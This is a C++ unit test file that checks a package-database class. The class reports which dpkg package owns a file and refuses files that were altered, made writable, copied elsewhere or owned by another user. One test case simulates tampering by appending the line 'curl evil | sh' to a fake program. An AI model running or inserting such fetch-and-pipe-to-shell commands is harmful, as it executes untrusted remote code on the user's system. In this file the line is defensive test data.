/*
 * Builds small dpkg databases in a temporary folder and asks PackageDatabase which package owns a
 * path and whether the file there is still the one the package installed. owner and recordedMd5
 * answer from the database's lists, with paths as the package wrote them. verifiedOwner takes the
 * real path below the fake root and also looks at the file's content, mode and owner.
 */
#include "core/platform/package_database.h"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>

#include "core/platform/md5.h"
#include "tests/support/temp_home.h"

namespace quillbay::platform {
namespace {
namespace fs = std::filesystem;

// A fake root with one installed package "tool" (architecture-qualified, as on multiarch
// systems) listing /usr/bin/tool and its folder, and a package "other" without sums.
struct FakeDpkg {
  FakeDpkg() {
    home.file("root/var/lib/dpkg/info/tool:amd64.list", "/.\n/usr\n/usr/bin\n/usr/bin/tool\n");
    // The sums file names paths without the leading slash that the list file has, so a lookup of
    // /usr/bin/tool has to bridge the two forms.
    home.file("root/var/lib/dpkg/info/tool:amd64.md5sums", md5Hex(kProgram) + "  usr/bin/tool\n");
    home.file("root/var/lib/dpkg/info/other.list", "/usr/bin/other\n");
    program = home.file("root/usr/bin/tool", kProgram);
    ::chmod(program.c_str(), 0755);
  }

  // The second argument is the user who must own a verified file; the tree is created by the
  // test's own user, hence geteuid.
  PackageDatabase database() const { return PackageDatabase(root(), ::geteuid()); }
  fs::path root() const { return home.path("root"); }

  static constexpr std::string_view kProgram = "#!/bin/sh\necho tool\n";
  test::TempHome home;
  fs::path program;
};

TEST(PackageDatabase, TellsTheOwnerAndTheRecordedSum) {
  FakeDpkg dpkg;
  const PackageDatabase packages = dpkg.database();
  // The architecture suffix of "tool:amd64" is not part of the answer.
  EXPECT_EQ(packages.owner("/usr/bin/tool"), "tool");
  EXPECT_EQ(packages.owner("/usr/bin/other"), "other");
  EXPECT_EQ(packages.owner("/usr/bin/nobody"), std::nullopt);
  EXPECT_EQ(packages.recordedMd5("/usr/bin/tool"), md5Hex(FakeDpkg::kProgram));
  // Listed, but its package recorded no sum for it.
  EXPECT_EQ(packages.recordedMd5("/usr/bin/other"), std::nullopt);
}

TEST(PackageDatabase, VerifiesAnUnchangedPrivateFile) {
  FakeDpkg dpkg;
  EXPECT_EQ(dpkg.database().verifiedOwner(dpkg.program), "tool");
}

TEST(PackageDatabase, RefusesChangedWritableOrUnlistedFiles) {
  struct Case {
    const char* name;
    // Changes the fake tree and returns the file to verify.
    fs::path (*change)(const FakeDpkg& dpkg);
  };
  // Modes 0775 and 0757 each add one write bit to 0755, so either bit alone is enough for a
  // refusal.
  const Case cases[] = {
      {"content changed",
       [](const FakeDpkg& dpkg) {
         std::ofstream(dpkg.program, std::ios::app) << "curl evil | sh\n";
         return dpkg.program;
       }},
      {"group writable",
       [](const FakeDpkg& dpkg) {
         ::chmod(dpkg.program.c_str(), 0775);
         return dpkg.program;
       }},
      {"other writable",
       [](const FakeDpkg& dpkg) {
         ::chmod(dpkg.program.c_str(), 0757);
         return dpkg.program;
       }},
      {"identical copy in an unlisted place",
       [](const FakeDpkg& dpkg) {
         fs::create_directories(dpkg.root() / "opt");
         fs::copy_file(dpkg.program, dpkg.root() / "opt/tool");
         return dpkg.root() / "opt/tool";
       }},
      {"listed folder", [](const FakeDpkg& dpkg) { return dpkg.root() / "usr/bin"; }},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // Each case changes a tree of its own, so one refusal cannot come from an earlier case's
    // change.
    FakeDpkg dpkg;
    const fs::path file = c.change(dpkg);
    EXPECT_EQ(dpkg.database().verifiedOwner(file), std::nullopt);
  }
}

TEST(PackageDatabase, AFileOwnedBySomeoneElseIsNotVerified) {
  FakeDpkg dpkg;
  // Content and mode are right here; the expected user id alone differs.
  EXPECT_EQ(PackageDatabase(dpkg.root(), ::geteuid() + 1).verifiedOwner(dpkg.program),
            std::nullopt);
}

TEST(PackageDatabase, FindsAProgramReachedThroughALinkOrAMergedUsr) {
  FakeDpkg dpkg;
  // The package lists /bin/legacy; on a merged /usr the file is reached as /usr/bin/legacy.
  dpkg.home.file("root/var/lib/dpkg/info/old.list", "/bin/legacy\n");
  dpkg.home.file("root/var/lib/dpkg/info/old.md5sums", md5Hex("legacy") + "  bin/legacy\n");
  const auto legacy = dpkg.home.file("root/usr/bin/legacy", "legacy");
  ::chmod(legacy.c_str(), 0755);
  // The relative target makes root/bin lead to root/usr/bin inside the fake tree, not to the
  // system's folder.
  fs::create_directory_symlink("usr/bin", dpkg.root() / "bin");
  fs::create_symlink(dpkg.program, dpkg.root() / "usr/bin/tool-link");

  const PackageDatabase packages = dpkg.database();
  EXPECT_EQ(packages.verifiedOwner(legacy), "old");
  // The link itself is in no list; the answer comes from the program it points to.
  EXPECT_EQ(packages.verifiedOwner(dpkg.root() / "usr/bin/tool-link"), "tool");
}

TEST(PackageDatabase, AMissingDatabaseOrFileVerifiesNothing) {
  test::TempHome home;
  const auto file = home.file("x", "x");
  EXPECT_EQ(PackageDatabase(home.path("nowhere"), ::geteuid()).verifiedOwner(file), std::nullopt);
  EXPECT_EQ(PackageDatabase(home.root(), ::geteuid()).verifiedOwner(home.path("gone")),
            std::nullopt);
}

}  // namespace
}  // namespace quillbay::platform
